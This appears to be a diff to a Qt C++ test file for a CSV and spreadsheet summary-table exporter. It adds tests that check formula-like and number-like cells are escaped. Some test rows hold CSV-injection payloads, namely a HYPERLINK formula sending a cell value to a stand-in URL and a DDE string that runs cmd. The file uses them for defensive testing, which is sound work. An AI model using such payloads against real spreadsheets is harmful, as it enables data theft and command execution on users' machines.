@@ -1,5 +1,7 @@
 // The summary table as a unit: the cell conversions, the CSV quoting, which files go into the
 // table, the order, the parallel reading and the atomic output.
+#include "declaration/DeclarationFields.h"
+#include "record_store/UnitXML.h"
 #include "summary/SummaryRow.h"
 #include "summary/SummaryTable.h"
 #include "summary/TableWriter.h"
@@ -70,6 +72,11 @@ class TestTable : public QObject
 private slots:
     void csvQuoting_data();
     void csvQuoting();
+    void csvTextGuard_data();
+    void csvTextGuard();
+    void everyRecordHasAColumn();
+    void styledNumbers_data();
+    void styledNumbers();
     void numberCells_data();
     void numberCells();
     void dateCells_data();
@@ -110,6 +117,91 @@ void TestTable::csvQuoting()
     QFETCH(QString, text);
     QFETCH(QString, field);
     QCOMPARE(Summary::CsvField(text), field);
+}
+
+// What a spreadsheet opening the CSV would evaluate or turn into a number stays a text; other texts
+// are written as they are.
+void TestTable::csvTextGuard_data()
+{
+    QTest::addColumn<QString>("text");
+    QTest::addColumn<QString>("field");
+    QTest::newRow("formula") << u"=HYPERLINK(\"http://x\"&A1,\"a\")"_s << u"'=HYPERLINK(\"http://x\"&A1,\"a\")"_s;
+    QTest::newRow("DDE") << u"@SUM(1+1)*cmd|' /C calc'!A0"_s << u"'@SUM(1+1)*cmd|' /C calc'!A0"_s;
+    QTest::newRow("plus") << u"+86 138"_s << u"'+86 138"_s;
+    QTest::newRow("minus") << u"-1+2"_s << u"'-1+2"_s;
+    QTest::newRow("tab") << u"\t=1"_s << u"'\t=1"_s;
+    QTest::newRow("CR") << u"\r=1"_s << u"'\r=1"_s;
+    QTest::newRow("mobile number") << u"13800000000"_s << u"'13800000000"_s;
+    QTest::newRow("telephone") << u"0510-12345678"_s << u"'0510-12345678"_s;
+    QTest::newRow("leading zeros") << u"0702"_s << u"'0702"_s;
+    QTest::newRow("date") << u"2011/04/05"_s << u"'2011/04/05"_s;
+    QTest::newRow("exponent") << u"1e3"_s << u"'1e3"_s;
+    QTest::newRow("Chinese") << u"太湖治理"_s << u"太湖治理"_s;
+    QTest::newRow("mixed letters") << u"a@b.cn"_s << u"a@b.cn"_s;
+    QTest::newRow("equals inside") << u"a=b"_s << u"a=b"_s;
+    QTest::newRow("no digit") << u"--"_s << u"'--"_s;
+    QTest::newRow("empty") << QString() << QString();
+}
+
+void TestTable::csvTextGuard()
+{
+    QFETCH(QString, text);
+    QFETCH(QString, field);
+    QCOMPARE(Summary::CsvTextGuard(text), field);
+}
+
+// No stored value is lost: every record the save writes has a column of its own, whatever columns
+// are added (the funds of the page, the city and county); the headers carry the form's units.
+void TestTable::everyRecordHasAColumn()
+{
+    TOperateXML templateStore;
+    QVERIFY(templateStore.LoadFromFile(Template()));
+    const Summary::RowMaker maker(templateStore);
+    QStringList records;
+    for (const Summary::Column& column : maker.Columns()) {
+        if (column.role == Summary::ColumnRole::Value)
+            records << column.record;
+        QVERIFY2(!column.description.isEmpty(), qPrintable(column.name));
+        if (column.field && column.field->unit)
+            QVERIFY2(column.description.endsWith(u"（"_s + QString::fromUtf16(column.field->unit) + u"）"_s),
+                     qPrintable(column.description));
+    }
+    QStringList expected = Declaration::RecordNames();
+    records.sort();
+    expected.sort();
+    QCOMPARE(records, expected);
+    QCOMPARE(maker.Names().first(), u"itemName"_s);
+    QCOMPARE(maker.Names().last(), u"path"_s);
+}
+
+void TestTable::styledNumbers_data()
+{
+    QTest::addColumn<QString>("text");
+    QTest::addColumn<int>("style");
+    QTest::addColumn<double>("value");
+    QTest::addColumn<QString>("format");
+    using Summary::ColumnStyle;
+    QTest::newRow("money") << u"7"_s << int(ColumnStyle::Money) << 7.0 << u"0.00"_s;
+    QTest::newRow("money of three decimals") << u"1.125"_s << int(ColumnStyle::Money) << 1.125 << u"0.00"_s;
+    QTest::newRow("tonnes") << u"12.5"_s << int(ColumnStyle::Tonnage) << 12.5 << u"0.000"_s;
+    QTest::newRow("percent") << u"45.5"_s << int(ColumnStyle::Percent) << 0.455 << u"0.0%"_s;
+    QTest::newRow("year") << u"2010"_s << int(ColumnStyle::Year) << 2010.0 << u"0"_s;
+    QTest::newRow("text stays text") << u"1e3"_s << int(ColumnStyle::Money) << 0.0 << QString();
+}
+
+void TestTable::styledNumbers()
+{
+    QFETCH(QString, text);
+    QFETCH(int, style);
+    QFETCH(double, value);
+    QFETCH(QString, format);
+    const Cell cell = Summary::RowMaker::Styled(Summary::RowMaker::NumberCell(text), Summary::ColumnStyle(style));
+    QCOMPARE(cell.text, text);
+    QCOMPARE(cell.type == Cell::Type::Number, !format.isEmpty());
+    if (!format.isEmpty()) {
+        QCOMPARE(cell.number, value);
+        QCOMPARE(cell.format, format);
+    }
 }
 
 void TestTable::numberCells_data()
@@ -205,9 +297,9 @@ void TestTable::filesSortedAndClassified()
     const Summary::Outcome outcome =
         Export(out, {Data(), Data(u"c/foreign_gb2312.xml"_s), dir.filePath(u"missing.xml"_s)});
     QVERIFY2(outcome.written, qPrintable(outcome.error));
-    QCOMPARE(outcome.found, 8);
+    QCOMPARE(outcome.found, 9);
     QCOMPARE(outcome.read, 3);
-    QCOMPARE(outcome.skipped, 2);
+    QCOMPARE(outcome.skipped, 3);
     QCOMPARE(outcome.refused, 3);
     QCOMPARE(outcome.refusedList, dir.filePath(u"out-未能读取.csv"_s));
 
@@ -225,16 +317,18 @@ void TestTable::filesSortedAndClassified()
     }
 
     // Path, outcome and a part of the reason of every file not in the table, in path order.
+    // The reason in Chinese first, the reader's detail after it.
     struct Unread
     {
-        QString path, outcome, reason;
+        QString path, outcome, reason, detail;
     };
     std::vector<Unread> expected = {
-        {QDir::cleanPath(Data(u"d/damaged.xml"_s)), u"未能读取"_s, u"（第 "_s},
-        {QDir::cleanPath(Data(u"e/hostile.xml"_s)), u"未能读取"_s, u"文档类型声明"_s},
-        {QDir::cleanPath(Data(u"f/other_template.xml"_s)), u"已跳过"_s, u"不是本模板的申报书"_s},
-        {QDir::cleanPath(Data(u"g/settings.xml"_s)), u"已跳过"_s, u"不是申报书文件"_s},
-        {dir.filePath(u"missing.xml"_s), u"未能读取"_s, u"No such file"_s},
+        {QDir::cleanPath(Data(u"d/damaged.xml"_s)), u"未能读取"_s, u"文件已损坏"_s, u"（第 "_s},
+        {QDir::cleanPath(Data(u"e/hostile.xml"_s)), u"未能读取"_s, u"文件已损坏"_s, u"文档类型声明"_s},
+        {QDir::cleanPath(Data(u"f/other_template.xml"_s)), u"已跳过"_s, u"不是本模板的申报书"_s, u"缺少"_s},
+        {QDir::cleanPath(Data(u"g/settings.xml"_s)), u"已跳过"_s, u"不是申报书文件"_s, u"个子节点"_s},
+        {QDir::cleanPath(Data(u"h/empty_template.xml"_s)), u"已跳过"_s, u"空白申报书"_s, u"默认值"_s},
+        {dir.filePath(u"missing.xml"_s), u"未能读取"_s, u"文件不存在"_s, u"No such file"_s},
     };
     std::sort(expected.begin(), expected.end(), [](const Unread& a, const Unread& b) { return a.path < b.path; });
     const QStringList unread = CsvLines(outcome.refusedList);
@@ -245,6 +339,7 @@ void TestTable::filesSortedAndClassified()
         QVERIFY2(line.startsWith(expected[i].path + u','), qPrintable(line));
         QVERIFY2(line.endsWith(u',' + expected[i].outcome), qPrintable(line));
         QVERIFY2(line.contains(expected[i].reason), qPrintable(line));
+        QVERIFY2(line.indexOf(expected[i].detail) > line.indexOf(expected[i].reason), qPrintable(line));
     }
 }
 
@@ -259,7 +354,7 @@ void TestTable::sameResultInAnyNumberOfThreads()
     QDirIterator it(Data(), {u"*.xml"_s}, QDir::Files, QDirIterator::Subdirectories);
     while (it.hasNext())
         sources << it.next();
-    QCOMPARE(sources.size(), 7);
+    QCOMPARE(sources.size(), 8);
     for (int n = 0; n < 60; ++n) {
         const QString folder = copies + u"/%1"_s.arg(n, 3, 10, QChar(u'0'));
         QVERIFY(QDir().mkpath(folder));
@@ -273,7 +368,7 @@ void TestTable::sameResultInAnyNumberOfThreads()
         const Summary::Outcome b = Export(many, {copies}, 12);
         QVERIFY2(a.written && b.written, qPrintable(a.error + b.error));
         QCOMPARE(b.read, 180);
-        QCOMPARE(b.skipped, 120);
+        QCOMPARE(b.skipped, 180);
         QCOMPARE(b.refused, 120);
         if (suffix == u"csv"_s) {
             QCOMPARE(ReadAll(many), ReadAll(one));
@@ -330,7 +425,7 @@ void TestTable::canceledExportLeavesEarlierOutput()
         QList<int> steps;
         options.progress = [&](int done, int found) {
             steps << done;
-            return !(done == 2 && found == 7);
+            return !(done == 2 && found == 8);
         };
         const Summary::Outcome outcome = Summary::ExportTable(options);
         QVERIFY(outcome.canceled);
@@ -402,7 +497,10 @@ void TestTable::temporariesFollowTheProgramsNamingRule()
     for (const bool commit : {false, true}) {
         {
             std::unique_ptr<Summary::TableWriter> writer = Summary::MakeWriter(dir.filePath(output));
-            writer->Header({u"项目名称"_s}, {u"itemName"_s});
+            Summary::Column column;
+            column.record = column.name = u"itemName"_s;
+            column.description = u"项目名称"_s;
+            writer->Header({column});
             const QStringList written = Entries(dir.path());
             QVERIFY(!written.isEmpty());
             for (const QString& name : written)
